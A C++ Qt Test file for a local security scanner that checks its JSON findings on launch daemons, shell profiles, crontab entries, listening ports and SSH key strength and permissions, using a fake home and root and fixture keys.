        // The tool runs in another process and can learn of the mark only from disk, so it has to
        // be saved in the folder that belongs to this home before the tool starts.
        SafeList(SafeList::directoryFor(system.home())).markSafe(system.home() + QStringLiteral("/.profile"));

        QProcess tool;
        // The profile is named outright, so the expected lines are the same on whatever platform
        // the test runs. The fake root keeps the machine's own files out of the result.
        tool.start(QStringLiteral(LINTBROOK_SCAN), {QStringLiteral("security"), QStringLiteral("--home"),
                                                    system.home(), QStringLiteral("--root"), system.root(),
                                                    QStringLiteral("--profile"), QStringLiteral("macos")});
        QVERIFY(tool.waitForFinished(120000));
        QVERIFY2(tool.exitCode() == 0, tool.readAllStandardError().constData());
        // The output ends with a newline, so splitting leaves an empty last part: 3 findings, 1
        // summary and that part make 5.
        const QList<QByteArray> lines = tool.readAllStandardOutput().split('\n');
        QCOMPARE(lines.size(), 5); // three findings, the summary, and the final newline
        QVERIFY(lines.last().isEmpty());

        const auto object = [&](int i) { return QJsonDocument::fromJson(lines[i]).object(); };
        // Compared as raw bytes because QJsonObject sorts its keys: after parsing, the order in
        // which the tool wrote them could no longer be seen.
        QVERIFY(lines[0].startsWith("{\"name\":\"com.apple.fixture.plist\",\"path\":"));
        // Exactly five keys, so a field added to the output fails here until the test is changed
        // too.
        QCOMPARE(object(0).keys().size(), 5);
        // The path includes the fake root, while the program in the detail is shown just as the
        // property list gives it.
        QCOMPARE(object(0).value(QStringLiteral("path")).toString(),
                 system.root() + QStringLiteral("/Library/LaunchDaemons/com.apple.fixture.plist"));
        QCOMPARE(object(0).value(QStringLiteral("category")).toString(), QStringLiteral("LaunchAgents"));
        QCOMPARE(object(0).value(QStringLiteral("detail")).toString(),
                 QStringLiteral("System daemon → /usr/libexec/lintbrook-fixture"));
        QCOMPARE(object(0).value(QStringLiteral("threat")).toString(), QStringLiteral("Clean"));
        QCOMPARE(object(1).value(QStringLiteral("name")).toString(), QStringLiteral(".zshrc"));
        QCOMPARE(object(1).value(QStringLiteral("threat")).toString(), QStringLiteral("Suspicious"));
        QCOMPARE(object(2).value(QStringLiteral("path")).toString(), QStringLiteral("crontab"));
        QCOMPARE(object(2).value(QStringLiteral("detail")).toString(),
                 QStringLiteral("*/5 * * * * \"/opt/odd \\ tool\""));
        // The summary is a different kind of object, with a status text and a count in place of
        // the fields of a finding. None of the three findings is a danger or a warning, so the
        // plain form applies.
        QCOMPARE(object(3).value(QStringLiteral("statusText")).toString(),
                 QStringLiteral("Scanned — 3 items checked"));
        QCOMPARE(object(3).value(QStringLiteral("count")).toInt(), 3);
    }

    // On this machine as it is: its real listening sockets through lsof (a socket this test
    // opens), and a home whose SSH keys the real ssh-keygen made.
    void headlessToolOnThisMachine() {
        const QString keygen = QStringLiteral("/usr/bin/ssh-keygen");
        // A missing tool fails the test and does not skip it, so an incomplete set-up cannot pass
        // unnoticed.
        QVERIFY2(QFile::exists(keygen), "ssh-keygen is missing: run scripts/install-deps");
        QVERIFY2(QFile::exists(QStringLiteral("/usr/sbin/lsof")) ||
                     QFile::exists(QStringLiteral("/usr/bin/lsof")),
                 "lsof is missing: run scripts/install-deps");

        FakeSystem system; // only the home is a fixture; the root is the machine's own
        const QString ssh = system.homeDir(QStringLiteral(".ssh"));
        // Makes one key pair in the fixture's .ssh folder, with the private key under the given
        // name and the public key beside it with ".pub" added.
        const auto makeKey = [&](const QString& name, const QString& type, const QString& bits, mode_t mode) {
            QStringList arguments{QStringLiteral("-q"),
                                  QStringLiteral("-t"),
                                  type,
                                  QStringLiteral("-N"),
                                  QString(),
                                  QStringLiteral("-C"),
                                  QStringLiteral("fixture@lintbrook"),
                                  QStringLiteral("-f"),
                                  ssh + QLatin1Char('/') + name};
            // The size is passed only when given: an ed25519 key has a fixed length.
            if (!bits.isEmpty())
                arguments << QStringLiteral("-b") << bits;
            QProcess tool;
            tool.start(keygen, arguments);
            QVERIFY(tool.waitForFinished(120000));
            QVERIFY2(tool.exitCode() == 0, tool.readAllStandardError().constData());
            // Sets the mode only after the key is made, since ssh-keygen picks its own. chmod is
            // not subject to the umask, so the private key gets exactly this mode; the public file
            // is left as it is.
            QVERIFY(::chmod(QFile::encodeName(ssh + QLatin1Char('/') + name).constData(), mode) == 0);
        };
        // Short key, strict mode: the warning must fall on the public file, where the size is
        // judged, and the private file must be clean.
        makeKey(QStringLiteral("id_rsa_old"), QStringLiteral("rsa"), QStringLiteral("1024"), 0600);
        // The reverse case: a long key with an open mode, so the warning belongs to the private
        // file and the public one is clean.
        makeKey(QStringLiteral("id_rsa"), QStringLiteral("rsa"), QStringLiteral("4096"), 0644);
        makeKey(QStringLiteral("id_ed25519"), QStringLiteral("ed25519"), QString(), 0600);
        // The sizes between: not weak, though their text is shorter than a 4096-bit key's.
        makeKey(QStringLiteral("id_rsa_2048"), QStringLiteral("rsa"), QStringLiteral("2048"), 0600);
        makeKey(QStringLiteral("id_rsa_3072"), QStringLiteral("rsa"), QStringLiteral("3072"), 0600);

        // A listening socket of this process (not inherited by the tool's children).
        const int listener = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        QVERIFY(listener >= 0);
        // The checks below return from the test when they fail, so the socket is closed by a guard
        // and not by a call at the end.
        const auto closeListener = qScopeGuard([listener] { ::close(listener); });
        // Zero-initialised, and the port is left at 0, which makes the kernel pick a free one. No
        // fixed number can then clash with a service on the machine.
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t length = sizeof address;
        QVERIFY(::bind(listener, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0);
        QVERIFY(::listen(listener, 1) == 0);
        // The chosen port is known only after binding, so it is read back here. It comes in
        // network byte order and has to be converted before it can be compared with the printed
        // text.
        QVERIFY(::getsockname(listener, reinterpret_cast<sockaddr*>(&address), &length) == 0);
        const int port = ntohs(address.sin_port);
        // And one on every interface (nothing is sent to it).
        const int open = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        QVERIFY(open >= 0);
        const auto closeOpen = qScopeGuard([open] { ::close(open); });
        sockaddr_in anyAddress{};
        anyAddress.sin_family = AF_INET;
        anyAddress.sin_addr.s_addr = htonl(INADDR_ANY);
        // getsockname writes to this variable as well as reading it, so it is set again before its
        // second use.
        length = sizeof anyAddress;
        QVERIFY(::bind(open, reinterpret_cast<sockaddr*>(&anyAddress), sizeof anyAddress) == 0);
        QVERIFY(::listen(open, 1) == 0);
        QVERIFY(::getsockname(open, reinterpret_cast<sockaddr*>(&anyAddress), &length) == 0);
        const int openPort = ntohs(anyAddress.sin_port);

        QProcess tool;
        // No root and no profile are passed, so the tool scans the machine itself; the
        // expectations below follow the platform's own profile.
        tool.start(QStringLiteral(LINTBROOK_SCAN),
                   {QStringLiteral("security"), QStringLiteral("--home"), system.home()});
        // A real system takes longer to go through than the fixture, hence five minutes here
        // against two in the test above.
        QVERIFY(tool.waitForFinished(300000));
        QVERIFY2(tool.exitCode() == 0, tool.readAllStandardError().constData());
        // Two views of the same lines. In byPath a later finding replaces an earlier one with the
        // same path, which suits the key files. This process has two listening sockets under one
        // path, so those need the multi-hash.
        QHash<QString, QJsonObject> byPath;
        QMultiHash<QString, QJsonObject> allByPath;
        for (const QByteArray& line : tool.readAllStandardOutput().split('\n')) {
            const QJsonObject object = QJsonDocument::fromJson(line).object();
            // Leaves out the summary and the empty part after the final newline, which parses to
            // an empty object.
            if (object.contains(QStringLiteral("path"))) {
                byPath.insert(object.value(QStringLiteral("path")).toString(), object);
                allByPath.insert(object.value(QStringLiteral("path")).toString(), object);
            }
        }
        const auto describeObject = [](const QJsonObject& object) {
            return QStringList{object.value(QStringLiteral("name")).toString(),
                               object.value(QStringLiteral("category")).toString(),
                               object.value(QStringLiteral("detail")).toString(),
                               object.value(QStringLiteral("threat")).toString()}
                .join(QStringLiteral(" | "));
        };
        // Every finding of `path`, sorted.
        const auto shownAll = [&](const QString& path) {
            // A multi-hash does not hand values back in the order of output, so the lines are
            // sorted to give a fixed order.
            QStringList lines;
            for (const QJsonObject& object : allByPath.values(path))
                lines.append(describeObject(object));
            lines.sort();
            return lines;
        };
        // An unknown path gives an empty object and so only the separators, which turns a missing
        // finding into a readable mismatch.
        const auto shown = [&](const QString& path) {
            const QJsonObject object = byPath.value(path);
            return QStringList{object.value(QStringLiteral("name")).toString(),
                               object.value(QStringLiteral("category")).toString(),
                               object.value(QStringLiteral("detail")).toString(),
                               object.value(QStringLiteral("threat")).toString()}
                .join(QStringLiteral(" | "));
        };

        const QString pid = QString::number(QCoreApplication::applicationPid());
        const QString processName =
            byPath.value(QStringLiteral("/proc/") + pid).value(QStringLiteral("name")).toString();
        // A process listing may cut names short, so any beginning of the program's name is
        // accepted, such as "tst_secur". The check for empty is needed because every string starts
        // with the empty one. The name as shown is then used in the expected lines.
        QVERIFY2(!processName.isEmpty() && QStringLiteral("tst_securityscanner").startsWith(processName),
                 qPrintable(processName));
        const QStringList ours = shownAll(QStringLiteral("/proc/") + pid);
        // Works on its own copy, so the expected lines can be written in any order and still line
        // up with the sorted output.
        const auto sorted = [](QStringList lines) {
            lines.sort();
            return lines;
        };
        if constexpr (kPlatformProfile == Profile::Linux) {
            // A Linux desktop: the loopback listener is clean; the one the network reaches runs this
            // test's own program, which no package installed.
            const QString program = QFileInfo(QCoreApplication::applicationFilePath()).canonicalFilePath();
            QCOMPARE(
                ours,
                sorted({processName + QStringLiteral(" | Open Ports | PID %1 listening on 127.0.0.1:%2 — "
                                                     "reachable from this computer only | Clean")
                                          .arg(pid)
                                          .arg(port),
                        processName + QStringLiteral(" | Open Ports | PID %1 listening on *:%2 — reachable "
                                                     "from the network; %3 is not from any installed "
                                                     "package | Warning")
                                          .arg(pid)
                                          .arg(openPort)
                                          .arg(program)}));
        } else {
            // Without the package rating both sockets get the same threat, whether they listen on
            // loopback or on every interface, and the text carries no remark on reach.
            QCOMPARE(
                ours,
                sorted({processName +
                            QStringLiteral(" | Open Ports | PID %1 listening on 127.0.0.1:%2 | Suspicious")
                                .arg(pid)
                                .arg(port),
                        processName + QStringLiteral(" | Open Ports | PID %1 listening on *:%2 | Suspicious")
                                          .arg(pid)
                                          .arg(openPort)}));
        }

        const auto key = [&](const QString& name) { return shown(ssh + QLatin1Char('/') + name); };
        // The 1024-bit key is below the limit of 2048.
        QCOMPARE(
            key(QStringLiteral("id_rsa_old.pub")),
            QStringLiteral(
                "id_rsa_old.pub | SSH Keys | Weak RSA key (< 2048 bit) — consider regenerating | Warning"));
        QCOMPARE(key(QStringLiteral("id_rsa_old")),
                 QStringLiteral("id_rsa_old | SSH Keys | Private key (permissions OK) | Clean"));
        QCOMPARE(key(QStringLiteral("id_rsa.pub")),
                 QStringLiteral("id_rsa.pub | SSH Keys | Public key (ssh-rsa) | Clean"));
        // Mode 0644 appears in the text as the octal digits without the leading zero.
        QCOMPARE(
            key(QStringLiteral("id_rsa")),
            QStringLiteral(
                "id_rsa | SSH Keys | Private key with TOO OPEN permissions (644) — should be 600 | Warning"));
        QCOMPARE(key(QStringLiteral("id_ed25519.pub")),
                 QStringLiteral("id_ed25519.pub | SSH Keys | Public key (ssh-ed25519) | Clean"));
        QCOMPARE(key(QStringLiteral("id_ed25519")),
                 QStringLiteral("id_ed25519 | SSH Keys | Private key (permissions OK) | Clean"));
        // Exactly 2048 bits is not weak: the limit itself is allowed.
        QCOMPARE(key(QStringLiteral("id_rsa_2048.pub")),
                 QStringLiteral("id_rsa_2048.pub | SSH Keys | Public key (ssh-rsa) | Clean"));
        QCOMPARE(key(QStringLiteral("id_rsa_3072.pub")),
                 QStringLiteral("id_rsa_3072.pub | SSH Keys | Public key (ssh-rsa) | Clean"));
    }
};

// The order of the objects matters: the home has to be in place before anything reads HOME, and it
// is destroyed last. The application object gives signals and QProcess what they need. The return
// value comes from Qt Test and is zero only if no test failed.
int main(int argc, char** argv) {
    const testing::ThrowAwayHome home;
    QCoreApplication app(argc, argv);
    SecurityScannerTest test(home.path());
    return QTest::qExec(&test, argc, argv);
}

#include "tst_securityscanner.moc"
